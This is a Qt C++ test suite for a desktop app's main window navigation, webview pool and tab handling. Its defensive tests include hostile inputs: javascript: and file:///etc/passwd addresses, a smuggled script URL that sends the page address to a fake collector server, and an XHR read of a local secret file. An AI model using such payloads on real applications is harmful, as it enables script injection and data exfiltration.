#include "DeviceTestSupport.h"
#include "FakeHidDevice.h"
#include "FakeHttpServer.h"
#include "LaunchRecorders.h"
#include "LogCapture.h"
#include "LogMarkers.h"
#include "MainWindowRig.h"
#include "RunEnv.h"
#include "TestMain.h"
#include "XDisplayTools.h"
#include "browser/BrowserConfig.h"
#include "browser/CefSetting.h"
#include "config/Configurations.h"
#include "config/MouseSetting.h"
#include "device/DeviceContext.h"
#include "device/DeviceHardwareInfo.h"
#include "device/IDeviceFactory.h"
#include "form/WebMainWindow.h"
#include "form/dialog/WebviewWidget.h"
#include "form/panel/WebWinTopRightPanel.h"
#include "form/panel/WindowTitlePanel.h"
#include "form/webview/WebWindow.h"
#include "form/webview/WebviewPool.h"
#include "logic/businessLogic/cefProxy/BridgeOriginPolicy.h"
#include "logic/businessLogic/cefProxy/CefProxy.h"
#include "logic/businessLogic/monitor/HidMonitor.h"
#include "qui/ExTabBar.h"
#include "qui/ZTabBar.h"
#include "qui/ZTabWidget.h"
#include "systems/IDesktopWindows.h"
#include "util/AppHelper.h"

#include <QAction>
#include <QDir>
#include <QFile>
#include <QJsonDocument>
#include <QMenu>
#include <QMutexLocker>
#include <QPushButton>
#include <QScopeGuard>
#include <QScreen>
#include <QSignalSpy>
#include <QTcpServer>
#include <QToolButton>
#include <QWebEngineView>

#include <memory>

using namespace KelvarinTest;

namespace {

const bool glSharing = [] {
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    return true;
}();

// The window of these tests: its delayed steps are held and never run.
using TestWindow = StepMainWindow;

DeviceContext *registeredDevice(QVector<DeviceTab> tabs)
{
    auto ident = std::make_shared<DeviceIdentifier>();
    ident->model = 7;
    return registerTabbedDevice(QStringLiteral("nav"), QStringLiteral("Pen"), QStringLiteral("Pen"),
                                std::move(tabs), ident);
}

bool waitLoaded(QWebEngineView *view)
{
    QSignalSpy loaded(view, &QWebEngineView::loadFinished);
    return loaded.wait(30000);
}

QVariant evaluate(QWebEngineView *view, const QString &script)
{
    QVariant result;
    bool done = false;
    view->page()->runJavaScript(script, [&](const QVariant &value) {
        result = value;
        done = true;
    });
    if (!QTest::qWaitFor([&done] { return done; }, 30000))
        return QStringLiteral("(no answer)");
    return result;
}

// A page that asks the bridge: ask(request) keeps the answer's text in window.answer.
const QByteArray askingPage = R"(<html><head><title>asking</title><script>
window.answer = null;
window.ask = function (request) {
  CallBridge.cefQuery({ request: request,
    onSuccess: function (response) { window.answer = response; },
    onFailure: function (code, message) { window.answer = message; } });
};
</script></head><body></body></html>)";

const QString trustedHost = QStringLiteral("trusted.kelvarin.example");

} // namespace

// The main window's menu, its web windows, its buttons and the page navigation.
class TestMainWindowNavigation : public QObject
{
    Q_OBJECT

    LocalPagesBrowser m_browser;
    FakeHttpServer m_server;
    FakeHttpServer m_trusted;
    FakeHttpServer m_collector;

    QString resolved(const QString &address) { return WebMainWindow::resolveTabUrl(nullptr, address); }

    // A device shown in the window with these tabs, every page loaded.
    DeviceContext *showDevice(TestWindow &window, QVector<DeviceTab> tabs)
    {
        DeviceContext *device = registeredDevice(std::move(tabs));
        window.addDevice(device);
        window.runSteps();
        return device;
    }

private slots:
    void initTestCase()
    {
        // The trusted host reaches the local https server; its certificate names 127.0.0.1.
        qputenv("QTWEBENGINE_CHROMIUM_FLAGS",
                qgetenv("QTWEBENGINE_CHROMIUM_FLAGS") +
                    " --ignore-certificate-errors \"--host-resolver-rules=MAP *.example 127.0.0.1\"");
        Configurations::get()->appConfig = Configurations::defaults();
        Configurations::get()->appConfig.bridgeTrustedHosts = trustedHost;
        CefProxy::instance()->setOriginPolicy(BridgeOriginPolicy::fromConfigurations());
        QVERIFY(m_trusted.listenTls());
        m_trusted.setDefaultReply("/ask",
                                  FakeHttpReply::text(askingPage).withHeader("Content-Type", "text/html"));
        QVERIFY(m_collector.isListening());
        QVERIFY(m_browser.start("<html><body><textarea id=\"aiInput\"></textarea></body></html>"));
        for (const char *path : {"/chat", "/other"})
            m_server.setDefaultReply(path, FakeHttpReply::text("<html><body>chat</body></html>")
                                               .withHeader("Content-Type", "text/html"));
        QVERIFY(m_server.isListening());
    }

    void cleanup() { resetMainWindowState(); }

    void cleanupTestCase() { m_browser.stop(); }

    void pageAddresses_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("navigable");
        QTest::addColumn<bool>("external");
        const QString pages = AppHelper::GetAppDataPath() + QStringLiteral("/assets/html");
        QTest::newRow("https") << "https://ai.example/chat" << true << true;
        QTest::newRow("http") << "http://ai.example/chat" << true << true;
        QTest::newRow("local pages") << localPagesUrl() + QStringLiteral("/a.html") << true << false;
        QTest::newRow("file below the page root")
            << QUrl::fromLocalFile(pages + QStringLiteral("/a.html")).toString() << true << false;
        QTest::newRow("inner web server") << "localhost:8088/common/index.html" << true << false;
        QTest::newRow("file elsewhere") << "file:///etc/passwd" << false << false;
        QTest::newRow("javascript") << "javascript:alert(1)" << false << false;
        QTest::newRow("data") << "data:text/html,<p>x</p>" << false << false;
        QTest::newRow("http without host") << "http:///x" << false << false;
        QTest::newRow("other scheme") << "ms-settings:privacy" << false << false;
        QTest::newRow("empty") << "" << false << false;
    }
    void pageAddresses()
    {
        QFETCH(QString, address);
        QFETCH(bool, navigable);
        QFETCH(bool, external);
        QCOMPARE(WebMainWindow::mayNavigate(address), navigable);
        QCOMPARE(WebMainWindow::mayOpenExternally(address), external);
    }

    // A tab address reaches a page view only when views may show it, and a spare view of the
    // pool is handed out again only for its own page.
    void poolReusesOnlyTheSamePage_data()
    {
        QTest::addColumn<QString>("address"); // unresolved, as a tab record holds it
        QTest::addColumn<bool>("viewGiven");
        QTest::addColumn<bool>("reused");
        QTest::newRow("same page") << "./b.html" << true << true;
        QTest::newRow("javascript") << "javascript:document.title='run'//http./b.html" << false << false;
        QTest::newRow("data") << "data:text/html,<b>http./b.html</b>" << false << false;
        QTest::newRow("blob") << "blob:http://a.example/./b.html" << false << false;
        QTest::newRow("file outside the roots") << "file:///tmp/http./b.html" << false << false;
        QTest::newRow("xhttpx is a page name") << "xhttpx./b.html" << true << false;
        QTest::newRow("http without host") << "http:///./b.html" << false << false;
    }
    void poolReusesOnlyTheSamePage()
    {
        QFETCH(QString, address);
        QFETCH(bool, viewGiven);
        QFETCH(bool, reused);
        WebviewPool *pool = WebviewPool::instance();
        pool->setMaxSize(2);
        CefSetting setting;
        WebviewWidget *spare =
            pool->acquire(resolved(QStringLiteral("./b.html")), &setting,
                          deviceTab(QStringLiteral("b"), QStringLiteral("./b.html")), nullptr);
        QVERIFY(spare);
        QVERIFY(waitLoaded(spare));
        const QUrl shown = spare->url();
        pool->release(spare);

        WebviewWidget *view =
            pool->acquire(resolved(address), &setting, deviceTab(QStringLiteral("new"), address), nullptr);
        QCOMPARE(view != nullptr, viewGiven);
        QCOMPARE(view == spare, reused);
        if (view)
            QVERIFY(WebMainWindow::mayNavigate(CefViewWidget::urlOf(resolved(address)).toString()));
        if (!reused) {
            QCOMPARE(pool->idleCount(), 1);
            QCOMPARE(spare->url(), shown);
            QCOMPARE(evaluate(spare, QStringLiteral("document.title")).toString(), QString());
        }
    }

    // A trusted page's tab list with a script address is refused: nothing stored, no tab
    // rebuilt, and the script runs in no local page.
    void scriptTabOfATrustedPageIsRefused()
    {
        TestWindow window;
        AppHelper::getInstance()->setMainWindowObject(&window);
        MouseSetting setting;
        const QString trustedPage =
            QStringLiteral("https://%1:%2/ask").arg(trustedHost).arg(m_trusted.port());
        DeviceContext *device = showDevice(
            window,
            {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"), QStringLiteral("device")),
             deviceTab(QStringLiteral("b"), QStringLiteral("./b.html")),
             deviceTab(QStringLiteral("trusted"), trustedPage)});
        device->setting = &setting;
        const auto restore = qScopeGuard([device] {
            device->setting = nullptr;
            AppHelper::getInstance()->setMainWindowObject(nullptr);
        });
        ZTabWidget *tabs = window.webTabWidget();
        QCOMPARE(tabs->count(), 3);
        WebviewWidget *page = window.webviewAt(2);
        QTRY_COMPARE_WITH_TIMEOUT(page->title(), QStringLiteral("asking"), 30000);

        const QString script = QStringLiteral("javascript:new Image().src='%1/leak?'+encodeURIComponent("
                                              "document.location.href)//http./b.html")
                                   .arg(m_collector.baseUrl());
        const QByteArray list =
            QJsonDocument::fromVariant(
                QVariantList{QVariantMap{{"tabName", "s"}, {"tabId", "x"}, {"url", script}},
                             QVariantMap{{"tabName", "b"}, {"tabId", "x"}, {"url", "./b.html"}}})
                .toJson(QJsonDocument::Compact);
        evaluate(page, QStringLiteral("ask('operation/setAiPageList?list=' + encodeURIComponent('%1')); true")
                           .arg(QString::fromLatin1(list.toBase64())));
        QString answer;
        QTRY_VERIFY_WITH_TIMEOUT(
            !(answer = evaluate(page, QStringLiteral("window.answer")).toString()).isEmpty(), 30000);
        QCOMPARE(QJsonDocument::fromJson(answer.toUtf8()).object().value(QStringLiteral("code")).toInt(), 1);
        QCOMPARE(setting.mTab_info, QString());
        QCoreApplication::processEvents();
        window.runSteps();
        QCOMPARE(tabs->count(), 3);
        // Every page still answers: a load the script started would have been seen by now.
        for (int i = 0; i < tabs->count(); ++i)
            QVERIFY(evaluate(window.webviewAt(i), QStringLiteral("true")).toBool());
        QCOMPARE(m_collector.requestCount(), 0);
    }

    // A page of the data folder reads no other local file.
    void localPageReadsNoFile()
    {
        TestWindow window;
        showDevice(window, {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"),
                                      QStringLiteral("device"))});
        WebviewWidget *page = window.webviewAt(0);
        QTRY_VERIFY_WITH_TIMEOUT(page->m_pageLoaded, 30000);
        const QString secret = AppHelper::GetAppDataPath() + QStringLiteral("/secret.txt");
        QFile file(secret);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("secret");
        file.close();
        const QString read = QStringLiteral(
            "(function () { try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
            " return x.responseText; } catch (e) { return 'refused'; } })()");
        for (const QString &target :
             {QUrl::fromLocalFile(secret).toString(), resolved(QStringLiteral("./b.html"))})
            QVERIFY2(evaluate(page, read.arg(target)).toString() == QLatin1String("refused"),
                     qPrintable(target));
        QFile::remove(secret);
    }

    void mainMenu()
    {
        TestWindow window;
        QMenu *menu = window.rightPanel()->tbnMenu()->menu();
        QVERIFY(menu);
        QStringList texts;
        QStringList keys;
        for (QAction *action : menu->actions()) {
            texts << action->text();
            keys << action->data().toString();
        }
        QCOMPARE(keys, (QStringList{"rjsz", "jszc", "yjfk", "ztxx", "", ""}));
        QCOMPARE(texts, (QStringList{"软件设置", "技术支持", "意见反馈", "状态信息", "", "退出"}));
        QVERIFY(menu->actions().at(4)->isSeparator());
        QCOMPARE(menu->actions().at(5), window.quitMenuAction());

        menu->actions().at(1)->trigger();
        WebWindow *shared = window.menuWebWindow();
        QVERIFY(shared);
        QCOMPARE(shared->url(), resolved(QStringLiteral("./common/index.html#/service")));
        QCOMPARE(shared->windowTitle(), QStringLiteral("技术支持"));
        QVERIFY(shared->isVisible());
        const QRect available = QGuiApplication::primaryScreen()->availableGeometry();
        QCOMPARE(shared->size(), QSize(int(available.width() * 0.5), int(available.height() * 0.55)));
        QCOMPARE(shared->geometry().center(), available.center());

        menu->actions().at(0)->trigger();
        QCOMPARE(window.menuWebWindow(), shared);
        QCOMPARE(shared->url(), resolved(QStringLiteral("./common/index.html#/settings")));
        QCOMPARE(shared->windowTitle(), QStringLiteral("软件设置"));
    }

    void superSearchWindow()
    {
        TestWindow window;
        window.onOpenEverything();
        QPointer<WebWindow> first = window.searchWebWindow();
        QVERIFY(first && first->isVisible());
        QCOMPARE(first->windowTitle(), QStringLiteral("超级搜索"));
        window.onOpenEverything();
        QCOMPARE(window.searchWebWindow(), first.data());
        first->close();
        window.onOpenEverything();
        QVERIFY(window.searchWebWindow() != first.data());
        QTRY_VERIFY(!first);
        QVERIFY(window.searchWebWindow()->isVisible());
    }

    void showToFrontTakesTheFocus()
    {
        if (!XDisplayTools::available())
            QSKIP("xdotool is missing");
        TestWindow window;
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        QWidget other;
        other.resize(200, 100);
        other.show();
        QVERIFY(QTest::qWaitForWindowExposed(&other));
        QVERIFY(XDisplayTools::xdotool({"windowfocus", "--sync", QString::number(other.winId())}));
        QCOMPARE(IDesktopWindows::instance()->foregroundWindow(), IDesktopWindows::WindowId(other.winId()));
        QVERIFY(window.showToFront());
        QCOMPARE(IDesktopWindows::instance()->foregroundWindow(), IDesktopWindows::WindowId(window.winId()));
    }

    void podMouseCallByName()
    {
        TestWindow window;
        AppHelper::getInstance()->setMainWindowObject(&window);
        qRegisterMetaType<QPointer<QWidget>>("QPointer<QWidget>");
        auto *pod = new WebWindow(QString(), QStringLiteral("CustomJs"), nullptr);
        QVERIFY(window.metaObject()->indexOfMethod("showGptDialog(QPointer<QWidget>,QString)") >= 0);
        const QString address = resolved(QStringLiteral("./a.html"));
        QVERIFY(QMetaObject::invokeMethod(&window, "showGptDialog", Qt::QueuedConnection,
                                          Q_ARG(QPointer<QWidget>, QPointer<QWidget>(pod)),
                                          Q_ARG(QString, address)));
        QTRY_VERIFY(pod->isVisible());
        QCOMPARE(pod->url(), address);
        const QRect available = QGuiApplication::primaryScreen()->availableGeometry();
        QCOMPARE(pod->geometry().center(), available.center());
        AppHelper::getInstance()->setMainWindowObject(nullptr);
    }

    void windowButtons()
    {
        TestWindow window;
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        const QRect before = window.geometry();
        QPushButton *max = window.rightPanel()->btnMax();
        max->click();
        QCOMPARE(window.geometry(), RunEnv::screen->availableGeometry());
        QCOMPARE(max->text(), QString(QChar(0xE600)));
        QVERIFY(!window.isMaximized());
        max->click();
        QCOMPARE(window.geometry(), before);
        QCOMPARE(max->text(), QString(QChar(0xE64C)));

        // The add button opens the tab settings of the product's AI collection.
        showDevice(window, {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"),
                                      QStringLiteral("device"))});
        window.barWidget()->addModelButton()->click();
        WebWindow *settings = window.tabSettingWebWindow();
        QVERIFY(settings && settings->isVisible());
        QCOMPARE(settings->windowTitle(), QStringLiteral("标签设置"));
        QCOMPARE(settings->url(), resolved(QStringLiteral("./common/index.html#/navTab")));
    }

    void changeToAiViewPicksTheFirstShownAiTab()
    {
        TestWindow window;
        DeviceTab hiddenAi =
            deviceTab(QStringLiteral("hiddenAi"), QStringLiteral("./b.html"), QStringLiteral("ai"));
        hiddenAi.hidden = true;
        showDevice(window,
                   {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"), QStringLiteral("device")),
                    hiddenAi, deviceTab(QStringLiteral("more"), QStringLiteral("./b.html")),
                    deviceTab(QStringLiteral("ai"), m_server.baseUrl() + QStringLiteral("/chat"),
                              QStringLiteral("AI")),
                    deviceTab(QStringLiteral("ai2"), m_server.baseUrl() + QStringLiteral("/other"),
                              QStringLiteral("ai"))});
        window.changeToAiView();
        QCOMPARE(window.webTabWidget()->currentIndex(), 2);
        QCOMPARE(window.webTabWidget()->zTabBar()->currentIndex(), 2);
        // A refused address is not loaded.
        window.changeToAiView(QStringLiteral("javascript:alert(1)"));
        QCOMPARE(window.webviewAt(2)->url().toString(), m_server.baseUrl() + QStringLiteral("/chat"));
    }

    void navigation()
    {
        TestWindow window;
        DeviceTab home =
            deviceTab(QStringLiteral("home"), QStringLiteral("./a.html"), QStringLiteral("device"));
        home.clickBackToHome = true;
        DeviceTab partner = deviceTab(QStringLiteral("partner"), QStringLiteral("./b.html"));
        partner.encryptParam = QStringLiteral("x-KORMALEN-y");
        const QString chat = m_server.baseUrl() + QStringLiteral("/chat");
        showDevice(window,
                   {home, partner, deviceTab(QStringLiteral("ai"), chat, QStringLiteral("ai")),
                    deviceTab(QStringLiteral("ai2"), chat + QStringLiteral("?second=1"), QStringLiteral("x")),
                    deviceTab(QStringLiteral("local"), QStringLiteral("./common/index.html#/x"))});
        ZTabWidget *tabs = window.webTabWidget();
        QCOMPARE(tabs->count(), 5);
        for (int i = 0; i < tabs->count(); ++i)
            QTRY_VERIFY_WITH_TIMEOUT(window.webviewAt(i)->m_pageLoaded, 30000);

        // pageFind without a match goes to the AI view with the path; pageNavigation does nothing.
        tabs->setCurrentIndex(0);
        window.pageNavigation(QStringLiteral("https://nowhere.example/x"));
        QCOMPARE(tabs->currentIndex(), 0);
        window.pageFind(m_server.baseUrl() + QStringLiteral("/other"));
        QCOMPARE(tabs->currentIndex(), 2);
        QTRY_COMPARE(window.webviewAt(2)->url().toString(), m_server.baseUrl() + QStringLiteral("/other"));
        window.pageNavigation(m_server.baseUrl() + QStringLiteral("/chat"));
        QCOMPARE(tabs->currentIndex(), 2);
        QTRY_COMPARE(window.webviewAt(2)->url().toString(), chat);
        // An address without a host matches no tab.
        for (const QString &address : {QString(), resolved(QStringLiteral("./b.html"))}) {
            tabs->setCurrentIndex(4);
            window.pageNavigation(address);
            QCOMPARE(tabs->currentIndex(), 4);
        }

        // Two matching tabs: the later stays current; the local tab without a host matches none.
        tabs->setCurrentIndex(0);
        window.switchAIPage(chat + QStringLiteral("#frag"));
        QCOMPARE(tabs->currentIndex(), 3);
        QCOMPARE(tabs->zTabBar()->currentIndex(), 3);

        // A click on the current tab with clickBackToHome returns it to its own address.
        tabs->setCurrentIndex(0);
        window.webviewAt(0)->navigateToUrl(resolved(QStringLiteral("./b.html")));
        QVERIFY(waitLoaded(window.webviewAt(0)));
        QMetaObject::invokeMethod(&window, "tabClick", Q_ARG(int, 0));
        QTRY_COMPARE(window.webviewAt(0)->url().toString(), resolved(QStringLiteral("./a.html")));

        // The partner tab is reloaded at its first switch only.
        WebMainWindow::firstPartnerTabOpen = true;
        LogCapture log;
        QSignalSpy reloads(window.webviewAt(1), &QWebEngineView::loadFinished);
        QMetaObject::invokeMethod(&window, "tabClick", Q_ARG(int, 1));
        QTRY_COMPARE(reloads.size(), 1);
        QVERIFY(!WebMainWindow::firstPartnerTabOpen);
        QMetaObject::invokeMethod(&window, "tabClick", Q_ARG(int, 1));
        QCOMPARE(log.linesWith(QStringLiteral("Kormalen 刷新完成")).size(), 1);

        // Refresh on the error page loads the tab's own address.
        tabs->setCurrentIndex(4);
        window.webviewAt(4)->navigateToUrl(localPagesUrl() + QStringLiteral("/common/index.html#/error"));
        QVERIFY(waitLoaded(window.webviewAt(4)));
        window.refreshPage();
        QTRY_COMPARE(window.webviewAt(4)->url().toString(),
                     resolved(QStringLiteral("./common/index.html#/x")));
    }

    // Page addresses reach the log with their codes and tokens masked, at every level: a site's
    // sign-in sends the tab on with a code and then a token in the fragment, a load fails at an
    // address with a code, and a page opens a window of one.
    void pageAddressesAreLoggedMasked_data()
    {
        QTest::addColumn<QString>("script");
        QTest::addColumn<QString>("line");
        QTest::newRow("sign-in") << "location.href = '/cb?code=%1&state=s1';"
                                 << "URL changed to: ";
        QTest::newRow("failed load") << "location.href = 'http://127.0.0.1:%2/cb?code=%1&state=s1';"
                                     << "onLoadError:";
        QTest::newRow("window.open") << "window.open('/cb?code=%1&state=s1');"
                                     << "onNewBrowser:";
    }
    void pageAddressesAreLoggedMasked()
    {
        QFETCH(QString, script);
        QFETCH(QString, line);
        m_server.setDefaultReply("/cb", FakeHttpReply::text("<html><body>signed in<script>location.hash = "
                                                            "'#access_token=" +
                                                            LogMarkers::token().toUtf8() +
                                                            "&token_type=bearer';</script></body></html>")
                                            .withHeader("Content-Type", "text/html"));
        TestWindow window;
        showDevice(window, {deviceTab(QStringLiteral("ai"), m_server.baseUrl() + QStringLiteral("/chat"),
                                      QStringLiteral("ai"))});
        WebviewWidget *view = window.webviewAt(0);
        QTRY_VERIFY_WITH_TIMEOUT(view->m_pageLoaded, 30000);
        QTcpServer closed;
        QVERIFY(closed.listen(QHostAddress::LocalHost));
        const quint16 closedPort = closed.serverPort();
        closed.close();
        LogCapture log;
        view->runJs(script.arg(LogMarkers::token()).arg(closedPort));
        QTRY_VERIFY_WITH_TIMEOUT(!log.linesWith(line).filter(QStringLiteral("/cb")).isEmpty(), 30000);
        if (line.startsWith(QLatin1String("URL changed")))
            QTRY_VERIFY_WITH_TIMEOUT(!log.linesWith(QStringLiteral("#access_token=")).isEmpty(), 30000);
        QVERIFY2(LogMarkers::leaks(log).isEmpty(),
                 qPrintable(LogMarkers::leaks(log).join(QLatin1Char('\n'))));
        for (QWidget *opened : QApplication::topLevelWidgets()) {
            if (qobject_cast<CefViewWidget *>(opened))
                opened->close();
        }
    }

    // Dictated, meeting and custom page text goes only into a document on its tab's (or web
    // window's) own host: a page that sent the view on to another site gets nothing of it.
    void pageTextReachesOnlyTheTabsOwnHost_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<bool>("sentOn");
        QTest::newRow("dictation, own site") << "dictation" << false;
        QTest::newRow("dictation, sent on") << "dictation" << true;
        QTest::newRow("meeting, local page") << "meeting" << false;
        QTest::newRow("meeting, outside page") << "meeting" << true;
        QTest::newRow("CustomJs, own site") << "custom" << false;
        QTest::newRow("CustomJs, sent on") << "custom" << true;
    }
    void pageTextReachesOnlyTheTabsOwnHost()
    {
        QFETCH(QString, kind);
        QFETCH(bool, sentOn);
        // Every page records what reaches it, in its chat input, its meeting callback and its
        // custom message call; "?on" sends the view on to the other site first.
        FakeHttpServer other;
        QVERIFY(other.isListening());
        const QByteArray recorder =
            "<html><head><title>%TITLE%</title><script>window.got = [];"
            "window.onVoiceCallback = function (v) { window.got.push(JSON.stringify(v)); };"
            "window.SEBR = { setMessage: function (m) { window.got.push(m.message); } };"
            "if (location.search === '?on') location.href = '%OTHER%/page';"
            "</script></head><body><textarea id=\"aiInput\"></textarea></body></html>";
        const auto page = [&](const char *title) {
            return FakeHttpReply::text(QByteArray(recorder)
                                           .replace("%TITLE%", title)
                                           .replace("%OTHER%", other.baseUrl().toUtf8()))
                .withHeader("Content-Type", "text/html");
        };
        m_server.setDefaultReply("/page", page("own"));
        other.setDefaultReply("/page", page("other"));
        QFile local(m_browser.pagesFolder() + QStringLiteral("/meeting.html"));
        QVERIFY(local.open(QIODevice::WriteOnly | QIODevice::Truncate));
        local.write(
            QByteArray(recorder).replace("%TITLE%", "own").replace("%OTHER%", other.baseUrl().toUtf8()));
        local.close();
        const QString ownAddress = kind == QLatin1String("meeting")
                                       ? QStringLiteral("./meeting.html")
                                       : m_server.baseUrl() + QStringLiteral("/page");
        const QString address = ownAddress + (sentOn ? QStringLiteral("?on") : QString());
        const QString text = QStringLiteral("我的银行卡密码是四七一一");

        TestWindow window;
        std::unique_ptr<WebWindow> web;
        WebviewWidget *view = nullptr;
        if (kind == QLatin1String("custom")) {
            web = std::make_unique<WebWindow>(QString(), QStringLiteral("CustomJs"), nullptr);
            web->navigateToUrl(address);
            view = web->webView();
        } else {
            DeviceTab tab = deviceTab(QStringLiteral("t"), address,
                                      kind == QLatin1String("meeting") ? QStringLiteral("conferenceAssistant")
                                                                       : QStringLiteral("ai"));
            tab.mark = QStringLiteral("WebJs");
            showDevice(window, {tab});
            view = window.webviewAt(0);
        }
        const QString expectedTitle = sentOn ? QStringLiteral("other") : QStringLiteral("own");
        QTRY_COMPARE_WITH_TIMEOUT(view->title(), expectedTitle, 30000);
        QTRY_VERIFY_WITH_TIMEOUT(evaluate(view, QStringLiteral("Array.isArray(window.got)")).toBool(), 30000);

        LogCapture log;
        QString landed = QStringLiteral("got");
        if (kind == QLatin1String("dictation")) {
            QCOMPARE(window.webjs_setString(text), !sentOn);
            landed = QStringLiteral("document.getElementById('aiInput').value");
        } else if (kind == QLatin1String("meeting")) {
            window.changeMeetingWebViewStatus(1, QStringLiteral("{\"text\":\"%1\"}").arg(text));
        } else {
            QVERIFY(web->appendCustomJsText(text));
            QCOMPARE(web->sendCustomJsText(), !sentOn);
        }
        const QString script = QStringLiteral("String(%1)").arg(landed);
        if (!sentOn) {
            QTRY_VERIFY_WITH_TIMEOUT(evaluate(view, script).toString().contains(text), 30000);
            return;
        }
        if (kind != QLatin1String("dictation"))
            QCOMPARE(log.linesWith(QStringLiteral("left its")).size(), 1);
        QVERIFY(LogMarkers::leaks(log).isEmpty() && log.linesWith(text).isEmpty());
        // Anything sent would have reached the page before a script run after it.
        QCOMPARE(evaluate(view, script).toString(), QString());
    }

    // pageNavigation picks the tab of the address's own host, not one whose address text holds it.
    void pageNavigationMatchesTheExactHost()
    {
        TestWindow window;
        const QString port = QString::number(QUrl(m_server.baseUrl()).port());
        const auto at = [&port](const char *host, const char *rest) {
            return QStringLiteral("http://%1:%2%3").arg(QLatin1String(host), port, QLatin1String(rest));
        };
        showDevice(window,
                   {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"), QStringLiteral("device")),
                    deviceTab(QStringLiteral("data"), at("data.example", "/chat")),
                    deviceTab(QStringLiteral("query"), at("x.example", "/chat?r=a.example")),
                    deviceTab(QStringLiteral("own"), at("a.example", "/chat"))});
        ZTabWidget *tabs = window.webTabWidget();
        for (int i = 0; i < tabs->count(); ++i)
            QTRY_VERIFY_WITH_TIMEOUT(window.webviewAt(i)->m_pageLoaded, 30000);
        tabs->setCurrentIndex(0);
        window.pageNavigation(at("a.example", "/other"));
        QCOMPARE(tabs->currentIndex(), 3);
        QTRY_COMPARE(window.webviewAt(3)->url().toString(), at("a.example", "/other"));
        QCOMPARE(window.webviewAt(1)->url().toString(), at("data.example", "/chat"));
        QCOMPARE(window.webviewAt(2)->url().toString(), at("x.example", "/chat?r=a.example"));
    }

    // A tab with action "1" opens its address in the system browser and does not switch.
    void browserTab()
    {
        TestWindow window;
        DeviceTab outside = deviceTab(QStringLiteral("shop"), QStringLiteral("https://shop.example/"));
        outside.action = QStringLiteral("1");
        showDevice(window,
                   {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"), QStringLiteral("device")),
                    outside});
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        UrlRecorder recorder;
        ZTabBar *bar = window.webTabWidget()->zTabBar();
        bar->setCurrentIndex(0);
        QTest::mousePress(bar, Qt::LeftButton, Qt::NoModifier, bar->tabRect(1).center());
        QTest::mouseRelease(bar, Qt::LeftButton, Qt::NoModifier, bar->tabRect(1).center());
        QCOMPARE(bar->currentIndex(), 0);
        QCOMPARE(recorder.urls, QList<QUrl>{QUrl(QStringLiteral("https://shop.example/"))});

        // changeToAiView takes the same road.
        window.changeToAiView();
        QCOMPARE(recorder.urls.size(), 2);
        QCOMPARE(bar->currentIndex(), 0);
    }

    // reloadWebTab gives every view back to the pool and builds the tabs again; a reloaded
    // device configuration finds the device again by the scan.
    void reloadsWithAFakeDevice()
    {
        DeviceContext::registerMetaTypes();
        installRecordingLogic();
        const QString folder = AppHelper::GetAppDataPath() + QStringLiteral("/config/device/mouse/probe");
        QVERIFY(QDir().mkpath(folder));
        const auto writeProduct = [&](const QByteArray &url) {
            QFile file(folder + QStringLiteral("/device.json"));
            QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
            file.write("{\"device\":\"Probe\",\"displayName\":\"Probe Mouse\",\"deviceCreateMode\":1,"
                       "\"identification\":[{\"vid\":\"1234\",\"pid\":\"5678\",\"usagePage\":\"-1\","
                       "\"model\":67}],\"devTab\":[{\"tabName\":\"probe\",\"tabId\":\"device\",\"url\":\"" +
                       url + "\"},{\"tabName\":\"more\",\"tabId\":\"x\",\"url\":\"./b.html\"}]}");
        };
        writeProduct("./a.html");
        IDeviceFactory::reloadAll();
        FakeHidScope hid;
        FakeHidDevice &mouse = hid.add(makerMouseInterface(0x1234, 0x5678, QStringLiteral("AI Mouse")));
        TestWindow window;
        HidMonitor::instance()->setMainWindow(&window);
        HidMonitor::instance()->scan();
        QTRY_VERIFY_WITH_TIMEOUT(RunEnv::currentDevice, 10000);
        window.runSteps();
        QCOMPARE(window.webTabWidget()->count(), 2);
        const int used = WebviewPool::instance()->usedCount();

        window.reloadWebTab();
        QCOMPARE(WebviewPool::instance()->usedCount(), used - 2);
        window.runSteps();
        QCOMPARE(window.webTabWidget()->count(), 2);
        QCOMPARE(WebviewPool::instance()->usedCount(), used);

        writeProduct("./common/index.html#/probe");
        // The old context's token, not its address: a new context may be allocated where the
        // deleted one stood.
        const std::weak_ptr<int> before = RunEnv::currentDevice->aliveToken();
        window.onReloadDeviceConfig();
        QTRY_VERIFY_WITH_TIMEOUT(RunEnv::currentDevice && before.expired(), 10000);
        window.runSteps();
        QCOMPARE(window.webTabWidget()->zTabBar()->tabData(0).toString(),
                 QStringLiteral("./common/index.html#/probe"));
        mouse.unplug();
        QTRY_VERIFY_WITH_TIMEOUT(!RunEnv::currentDevice, 10000);
        HidMonitor::instance()->setMainWindow(nullptr);
        QDir(folder).removeRecursively();
        IDeviceFactory::reloadAll();
    }

    // Teardown deletes the web windows before the page views and the profile.
    void webWindowsGoAtTeardown()
    {
        {
            TestWindow window;
            window.onOpenSetting();
            window.onOpenEverything();
            QCOMPARE(WebWindow::liveCount(), 2);
        }
        QCOMPARE(WebWindow::liveCount(), 0);
        new WebWindow(QString(), QString(), nullptr);
        WebMainWindow::releaseWebViews();
        QCOMPARE(WebWindow::liveCount(), 0);
    }
};

KELVARIN_TEST_MAIN(TestMainWindowNavigation)
#include "tst_app_main_window_navigation_webengine_x11.moc"
